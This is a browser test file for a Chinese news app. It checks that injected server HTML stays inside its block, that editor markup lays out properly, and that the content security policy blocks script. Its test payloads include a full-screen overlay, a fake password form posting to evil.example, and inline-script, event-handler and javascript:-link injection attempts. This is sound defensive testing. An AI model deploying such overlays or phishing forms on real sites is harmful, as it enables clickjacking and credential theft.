/*
 * Puts awkward markup into the app through replaced server answers or settings, then measures in
 * the rendered page that it stays in its place and that the controls around it still work. Answers
 * are put in place before the app opens, as it may ask for them while starting. Containment is
 * judged by boxes and by what lies topmost at a point, and taps go to raw mouse positions so that
 * a covering element would really catch them. The last group tries to run script in the page and
 * expects the policy to report each attempt.
 */
import { expect, test, type APIRequestContext, type Locator, type Page } from './fixtures';
import { openApp, screen, server, shot, tapTab } from './helpers';

// Server HTML keeps its styles but draws only inside its own block, and the page runs
// under a content security policy.

/** Markup that tries to cover the app: a full-screen box, a fake sign-in over it, a pulled-up box. */
const OVERLAY =
  '<div class="payload" style="position:fixed;inset:0;z-index:99999;background:rgba(200,30,30,.85);color:#fff;font-size:20px">全屏覆盖 OVERLAY</div>' +
  '<form action="https://evil.example/"><input type="password" placeholder="请输入密码" ' +
  'style="position:fixed;top:0;left:0;width:100%;height:46px;z-index:100000"><button>登录</button></form>' +
  '<p class="pulled" style="position:relative;margin-top:-300px;z-index:99998;height:380px;background:#1989fa;color:#fff">上拉覆盖</p>' +
  '<p>正文之后</p>';

const article = (body: string, extra: Record<string, unknown> = {}) => ({
  Status: 1,
  Data: { InfoID: 6801, InfoTitle: '覆盖测试', ChannelName: '工会新闻', InfoFrom: '测试', InfoFriendTime: '1小时前', ChannelModelID: 1, InfoContent: body, ...extra },
});

/**
 * The server answers the endpoint with the given value in place of its own, so a test decides the
 * whole answer, Status included.
 */
function envelope(request: APIRequestContext, endpoint: string, value: unknown) {
  return server(request).fault({ endpoint, kind: 'envelope', envelope: value });
}

type Box = { x: number; y: number; width: number; height: number };
/**
 * Boxes come in fractions of a pixel, so half a pixel of overhang is allowed on each side. With an
 * outer right edge at 100, an inner one at 100.4 passes and one at 101 fails.
 */
const inside = (inner: Box, outer: Box) =>
  inner.x >= outer.x - 0.5 &&
  inner.y >= outer.y - 0.5 &&
  inner.x + inner.width <= outer.x + outer.width + 0.5 &&
  inner.y + inner.height <= outer.y + outer.height + 0.5;

/** What a finger at the middle of the element would touch. */
async function touches(page: Page, target: Locator): Promise<boolean> {
  // boundingBox gives null for an element that is not visible, and reading its position below then
  // fails the test.
  const box = (await target.boundingBox())!;
  // The middle is worked out from the box: x 10 with width 40 gives 30. The point is relative to
  // the viewport, as elementFromPoint expects, so the target must already be scrolled into view.
  return target.evaluate((el, p) => {
    const hit = document.elementFromPoint(p.x, p.y);
    // A hit on a child, such as the icon in a button, counts as the element itself. Anything lying
    // on top makes this false, and so does a point outside the viewport, where there is no hit at
    // all.
    return !!hit && (el === hit || el.contains(hit));
  }, { x: box.x + box.width / 2, y: box.y + box.height / 2 });
}

/** Clicks the element's middle with the mouse, as a person would, whatever lies on top. */
async function tapAt(page: Page, target: Locator): Promise<void> {
  const box = (await target.boundingBox())!;
  // Locator.click would scroll and wait until the element can receive the click. The bare mouse
  // does neither, so whatever covers the point gets the tap.
  await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
}

/** The block holds its payload: every drawn part lies within the block, and no field is left. */
async function expectContained(block: Locator) {
  // The payload must be drawn, not removed; otherwise the box checks would have nothing to
  // measure.
  await expect(block.locator('.payload')).toBeVisible();
  // The sign-in form in the payload has to lose its form, field and button, while the styled
  // blocks around it stay.
  await expect(block.locator('input, button, form')).toHaveCount(0);
  const outer = (await block.boundingBox())!;
  const payload = (await block.locator('.payload').boundingBox())!;
  // The payload asks for position fixed with inset 0, which would normally fill the viewport.
  // Lying inside the block shows that the block has become its frame.
  expect(inside(payload, outer), `${JSON.stringify(payload)} inside ${JSON.stringify(outer)}`).toBe(true);
  // The pulled-up box is drawn, but what lies above the block is clipped away.
  const painted = await block.evaluate((el) => {
    const r = el.getBoundingClientRect();
    // Looks 3 px above the block, where the box pulled up by 300 px would be painted if it were
    // not clipped. closest finds the nearest block around the hit, so a neighbouring block above,
    // as in the list rows, does not count as this one.
    return document.elementFromPoint(r.left + 5, r.top - 3)?.closest('.safe-html') === el;
  });
  expect(painted).toBe(false);
}

test.beforeEach(async ({ request }) => {
  await server(request).reset();
});

test.describe('overlay payloads stay inside their block', () => {
  // Each screen is reached as a person would, so it has a screen to go back to.
  const cases: Array<{
    name: string;
    inject: (request: APIRequestContext) => Promise<unknown>;
    open: (page: Page) => Promise<void>;
    block: string;
    /** The screen below, and whether it shows the tab bar. */
    back: string;
    tabs: boolean;
  }> = [
    {
      name: 'an article body',
      // Whichever article is opened, its answer carries the payload, so clicking the first row is
      // enough.
      inject: (request) => envelope(request, 'FindInfo', article(OVERLAY)),
      open: async (page) => {
        await openApp(page);
        await screen(page).locator('.infolist .info-title a').first().click();
      },
      block: '.show .InfoContent',
      back: 'tabs.news',
      tabs: true,
    },
    {
      name: 'a notice body',
      inject: (request) =>
        envelope(request, 'FindAppMessage', {
          Status: 1,
          Data: { AppMessageID: 3001, AppMessageTitle: '覆盖测试', AppMessageTime: '2024-05-01', AppMessageContent: OVERLAY },
        }),
      open: async (page) => {
        await openApp(page, '#/tabs/message');
        await screen(page).locator('.messagelist .message-link').first().click();
      },
      block: '.showmessage .body',
      back: 'tabs.message',
      tabs: false,
    },
    {
      name: 'the about text',
      // The about text comes from the app's settings and not from an answer of its own, so it is
      // set there.
      inject: (request) => server(request).config({ AppAbout: OVERLAY }),
      open: async (page) => {
        await openApp(page, '#/tabs/member');
        await screen(page).locator('.entry-about').click();
      },
      block: '.about',
      back: 'tabs.member',
      tabs: true,
    },
  ];

  for (const c of cases) {
    test(`in ${c.name}: the back arrow still takes a real tap`, async ({ page, request }) => {
      // Injecting comes first, since settings or lists already loaded would not change any more.
      await c.inject(request);
      await c.open(page);
      const view = screen(page);
      const block = view.locator(c.block);
      await expectContained(block);
      await expect(view.locator('.payload')).toContainText('全屏覆盖');
      // slice(5) drops the 'tabs.' in front, so 'tabs.about' would name the picture
      // safehtml-overlay-about.
      await shot(page, `safehtml-overlay-${(await view.getAttribute('data-state'))!.slice(5)}`);

      const back = view.locator('.back-button');
      // The hit test says whether something covers the arrow; the tap after it proves that the
      // arrow also reacts. A failure thus shows which of the two went wrong.
      expect(await touches(page, back)).toBe(true);
      await tapAt(page, back);
      await expect(screen(page)).toHaveAttribute('data-state', c.back);
      // The notice list shows no tab bar, so that case ends once the way back has worked.
      if (!c.tabs) return;
      // Back on the screen below, the tab bar takes real taps too.
      const tab = page.locator('.tab-bar .van-tabbar-item').nth(1);
      await expect(tab).toBeVisible();
      expect(await touches(page, tab)).toBe(true);
      await tapAt(page, tab);
      await expect(screen(page)).toHaveAttribute('data-state', 'tabs.tab2');
    });
  }

  test('in the home lists\' times: the tab bar and the other rows still take real taps', async ({ page, request }) => {
    // A slash, a question mark and a hash sign in the id would each cut a link's address short or
    // split it, so they test the escaping: '68/01?x#y' must become '68%2F01%3Fx%23y'.
    const rows = [1, 2, 3].map((n) => ({
      InfoID: `68/0${n}?x#y`,
      InfoTitle: `第${n}条`,
      ChannelName: '工会新闻',
      InfoFriendTime: `<span>${n}天前</span>${OVERLAY}`,
      InfoPicture: '/Upload/info/6801.png',
      LabelID: 1,
    }));
    await envelope(request, 'GetInfo', { Status: 1, Data: rows, HasNextPage: 0 });
    await openApp(page);
    const home = screen(page);
    const times = home.locator('.infolist .info-time');
    // all() takes the elements present at that moment without waiting, so the count of three has
    // to be settled first.
    await expect(times).toHaveCount(3);
    for (const time of await times.all()) await expectContained(time);
    // Ids go into their links escaped, on the slides as in the lists.
    await expect(home.locator('.home-slide').first()).toHaveAttribute('href', '#/tabs/show/68%2F01%3Fx%23y');
    await expect(home.locator('.infolist .info-title a').first()).toHaveAttribute('href', '#/tabs/show/68%2F01%3Fx%23y');
    await home.locator('.infolist').scrollIntoViewIfNeeded();
    await shot(page, 'safehtml-overlay-home-times');

    // The second row has payloads both above and below it, so a box escaping from either row could
    // cover its title.
    const title = home.locator('.infolist .info-title a').nth(1);
    expect(await touches(page, title)).toBe(true);
    const tab = page.locator('.tab-bar .van-tabbar-item').nth(4);
    expect(await touches(page, tab)).toBe(true);
    await tapAt(page, tab);
    await expect(screen(page)).toHaveAttribute('data-state', 'tabs.member');
  });
});

test('editors\' markup: a big picture keeps its shape, a wide table scrolls in its box, preformatted text wraps, the page stays put', async ({ page, request }) => {
  // Thirty pieces joined without a space or line feed make one very long line. The mark at its end
  // shows later that nothing was cut off.
  const long = Array.from({ length: 30 }, (_, i) => `第${i + 1}段preformatted-text-without-breaks`).join('') + '结尾END';
  const cells = Array.from({ length: 6 }, (_, i) => `<td style="padding:6px">列${i + 1} 数据</td>`).join('');
  const body =
    '<p style="text-align:center;color:#c00">编辑器排版</p>' +
    '<p><img src="/Upload/info/6801.png" width="1920" height="1080" style="width:1920px;height:1080px"></p>' +
    `<table border="1" style="width:900px;border-collapse:collapse"><tr>${cells}</tr><tr>${cells}</tr></table>` +
    `<pre>${long}</pre>` +
    '<div style="width:1200px;background:#eee">一个很宽的块 WIDE BLOCK</div>';
  await envelope(request, 'FindInfo', article(body));
  await openApp(page, '#/tabs/show/6801');
  const view = screen(page);
  const content = view.locator('.InfoContent');
  const img = content.locator('img');
  // The picture has to be loaded before it is measured.
  await expect(img).toHaveJSProperty('complete', true);

  const width = await content.evaluate((el) => el.clientWidth);
  const picture = (await img.boundingBox())!;
  expect(Math.abs(picture.width - width)).toBeLessThanOrEqual(1);
  // The height must follow from the width at 1920 to 1080, although the markup fixes both in
  // pixels. At a width of 380 that gives 213.75, give or take one pixel for rounding.
  expect(Math.abs(picture.height - (width * 1080) / 1920)).toBeLessThanOrEqual(1);
  await expect(content.locator('p').first()).toHaveCSS('text-align', 'center');
  // The browser reports #c00 as rgb(204, 0, 0). Together with the centring it shows that harmless
  // inline styles are kept.
  await expect(content.locator('p').first()).toHaveCSS('color', 'rgb(204, 0, 0)');

  // The table keeps its 900 px and scrolls inside its own box, to its last column.
  const scroller = content.locator('.safe-html-scroll');
  const table = await scroller.evaluate((el) => ({ client: el.clientWidth, scroll: el.scrollWidth }));
  expect(table.client).toBeLessThanOrEqual(width);
  // scrollWidth counts what is hidden sideways too, so 900 or more means the table was not
  // squeezed to fit.
  expect(table.scroll).toBeGreaterThanOrEqual(900);
  // The browser cuts scrollLeft down to the largest possible value, so this goes exactly to the
  // right end.
  await scroller.evaluate((el) => (el.scrollLeft = el.scrollWidth));
  const last = (await scroller.locator('td').last().boundingBox())!;
  expect(last.x + last.width).toBeLessThanOrEqual(412);

  // All of the preformatted line is there to read, inside the screen.
  const pre = content.locator('pre');
  const lines = await pre.evaluate((el) => ({ client: el.clientWidth, scroll: el.scrollWidth }));
  // Equal widths mean that nothing sticks out sideways and the text needs no scrolling of its own.
  expect(lines.scroll).toBeLessThanOrEqual(lines.client);
  // Measures the drawn lines of text and not the element's box, as text can run out of a box that
  // itself fits. The right edge furthest out decides.
  const end = await pre.evaluate((el) => {
    const range = document.createRange();
    range.selectNodeContents(el);
    const rects = Array.from(range.getClientRects());
    return Math.max(...rects.map((r) => r.right));
  });
  expect(end).toBeLessThanOrEqual(412);
  await expect(pre).toContainText('结尾END');

  // Nothing pushes the page sideways.
  const sideways = await page.evaluate(() => {
    // Screens not on display stay in the document with display: none, so the first host without
    // that style is the visible one. This depends on how the style attribute is spelled.
    const host = document.querySelector('.screen-host:not([style*="display: none"])') as HTMLElement;
    // The page and the host are measured apart, since a host that scrolls sideways would hide the
    // overflow from the page's own width.
    return { page: document.documentElement.scrollWidth, host: host.scrollWidth - host.clientWidth, window: innerWidth };
  });
  expect(sideways.page).toBeLessThanOrEqual(sideways.window);
  expect(sideways.host).toBeLessThanOrEqual(0);
  await shot(page, 'safehtml-editors-markup');
  await pre.scrollIntoViewIfNeeded();
  await shot(page, 'safehtml-editors-markup-pre');
});

test.describe('the content security policy', () => {
  test('comes with the start page and its scripts, as a header and in the page', async ({ page }) => {
    // Goes to the page directly because the response is needed here for its headers.
    const start = await page.goto('/');
    const policy = start!.headers()['content-security-policy'];
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'none'");
    expect(policy).toContain("form-action 'none'");
    expect(start!.headers()['x-content-type-options']).toBe('nosniff');
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // The tag and the header must hold the very same text, so a change to one has to be made to
    // the other.
    expect(meta).toBe(policy);
    const script = await page.locator('script[type="module"][src]').first().getAttribute('src');
    const asset = await page.request.get(script!);
    expect([asset.headers()['content-security-policy'], asset.headers()['x-content-type-options']]).toEqual([policy, 'nosniff']);
  });

  // Each entry holds a name, the directive that must report it and the attempt itself. All three
  // attempts try to set window.__ran, which makes one check enough for them.
  const attempts: Array<[string, string, (page: Page) => Promise<unknown>]> = [
    [
      'an injected inline script',
      'script-src-elem',
      (page) =>
        page.evaluate(() => {
          const s = document.createElement('script');
          s.textContent = 'window.__ran = "script"';
          // A script element made this way runs as soon as it is added, unless the policy stops
          // it. One written through innerHTML would never run and so would prove nothing.
          document.body.append(s);
        }),
    ],
    [
      'an inline event handler',
      'script-src-attr',
      (page) =>
        page.evaluate(async () => {
          const box = document.createElement('div');
          // Unlike a script element, an event handler written through innerHTML does work without
          // a policy, so this is a real attempt.
          box.innerHTML = '<img src="/images/default.png" onload="window.__ran = \'handler\'">';
          document.body.append(box);
          const img = box.querySelector('img')!;
          // The handler gets its chance only when the picture loads, so the check must not come
          // earlier. A picture that is already complete fires no further event, hence the test for
          // it.
          await new Promise((resolve) => (img.complete ? resolve(0) : img.addEventListener('load', resolve)));
        }),
    ],
    [
      'a javascript: link',
      'script-src-elem',
      (page) =>
        page.evaluate(() => {
          const a = document.createElement('a');
          a.href = 'javascript:window.__ran="link"';
          document.body.append(a);
          a.click();
        }),
    ],
  ];
  for (const [name, directive, attempt] of attempts) {
    test(`blocks ${name}`, async ({ page, policy }) => {
      await openApp(page);
      await attempt(page);
      const seen = await policy.take();
      expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
      // __ran staying undefined shows that nothing ran; the reported directive shows that the
      // policy was the reason. Other reports may stand beside it.
      expect(seen.map((v) => v.directive)).toContain(directive);
      // The app carries on.
      await tapTab(page, 5);
      // tapTab counts from 1, unlike nth in the tests above, so tab 5 is the member tab that
      // nth(4) reaches there.
      await expect(screen(page)).toHaveAttribute('data-state', 'tabs.member');
    });
  }
});
